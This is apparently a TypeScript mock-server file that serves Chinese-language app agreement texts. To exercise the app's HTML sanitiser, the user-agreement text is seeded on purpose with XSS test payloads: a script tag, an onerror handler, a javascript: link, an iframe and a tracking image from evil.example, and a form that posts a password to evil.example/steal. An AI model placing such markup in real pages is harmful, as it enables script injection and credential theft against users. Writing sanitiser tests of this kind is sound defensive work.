import { ok } from '../router';
import type { Router } from '../router';
import { FAKE_HTTPS_ORIGIN } from '../https-origin';

interface Agreement {
  title: string;
  /** The HTML body; `base` is the stand-in's http base, for the links it holds. */
  content: (base: string) => string;
}

/*
 * The texts come as a rich-text editor would send them. The user agreement also carries what a
 * careless editor might let through (a script, an onerror handler, a script link, a layer over the
 * whole screen), so the app's sanitiser can be seen at work.
 */
const AGREEMENTS: Record<string, Agreement> = {
  userAgreement: {
    title: '用户协议',
    content: (base) =>
      '<h3>一、协议的范围</h3>' +
      '<p>本协议是您与青禾星途平台之间就平台服务等相关事宜所订立的契约。请您仔细阅读本协议，您点击同意即视为您已阅读并同意本协议的全部内容。</p>' +
      '<script>window.__pwned = "script"; alert("script")</script>' +
      `<p><img src="${base}/static/placeholder/300x120/agreement-banner.jpg" alt="协议配图"></p>` +
      '<p><img src="data:image/png;base64,AAAA" onerror="window.__pwned = \'onerror\'; alert(\'onerror\')"></p>' +
      '<h3>二、账号注册与使用</h3>' +
      '<p>您应当使用本人真实的手机号码注册账号，并妥善保管账号和密码。因您保管不善造成的损失由您自行承担。</p>' +
      '<p style="color: #1dbb81">如对本协议有疑问，可<a href="javascript:window.__pwned=\'link\';alert(\'link\')">联系客服</a>' +
      `，或查看<a href="${FAKE_HTTPS_ORIGIN}/h5/terms">平台规则详情</a>与<a href="/vip">会员说明</a>。</p>` +
      '<iframe src="https://evil.example/frame"></iframe>' +
      '<style>body { display: none }</style>' +
      '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>' +
      '<p style="background: url(https://evil.example/track.gif)">三、本协议自您同意之日起生效。</p>' +
      '<div style="position: fixed; inset: 0; z-index: 99999; margin-top: -90px; transform: translateY(-40px); ' +
      `background: #fff4e5; padding: 12px"><a href="${FAKE_HTTPS_ORIGIN}/h5/cover">点击领取新人红包</a></div>`,
  },
  privacyAgreement: {
    title: '隐私协议',
    content: () =>
      '<h3>一、我们收集的信息</h3>' +
      '<p>为向您提供服务，我们会收集您的设备信息、位置信息和运动步数等数据，仅在您授权后收集。</p>' +
      '<h3>二、信息的使用</h3>' +
      '<p>我们仅将收集的信息用于提供和改进服务，不会向无关第三方出售您的个人信息。</p>',
  },
  appPermissions: {
    title: '应用权限说明',
    content: () =>
      '<ul><li>位置权限：用于获取所在城市，展示本地服务。</li>' +
      '<li>运动与健身：用于统计每日步数，兑换金豆。</li>' +
      '<li>相机与相册：用于上传头像、反馈图片和实名认证照片。</li></ul>',
  },
  carAgreement: {
    title: '车主认证协议',
    content: () =>
      '<p>您提交的行驶证信息仅用于车主身份认证，认证通过后可领取车主每日奖励。</p>' +
      '<p>如提交虚假信息，平台有权取消您的车主权益。</p>',
  },
  seasonAgreement: {
    title: '季卡服务协议',
    content: () =>
      '<p>季卡自开通之日起生效，有效期内每月可领取一次会员礼包。</p>' +
      '<p>季卡为虚拟权益，开通后不支持退款。</p>',
  },
};

/** The five agreement texts. */
export function registerContentRoutes(router: Router): void {
  for (const [name, agreement] of Object.entries(AGREEMENTS)) {
    router.get(`/base/agreement/${name}`, ({ state }) =>
      ok({ title: agreement.title, content: agreement.content(state.baseUrl) }),
    );
  }
}
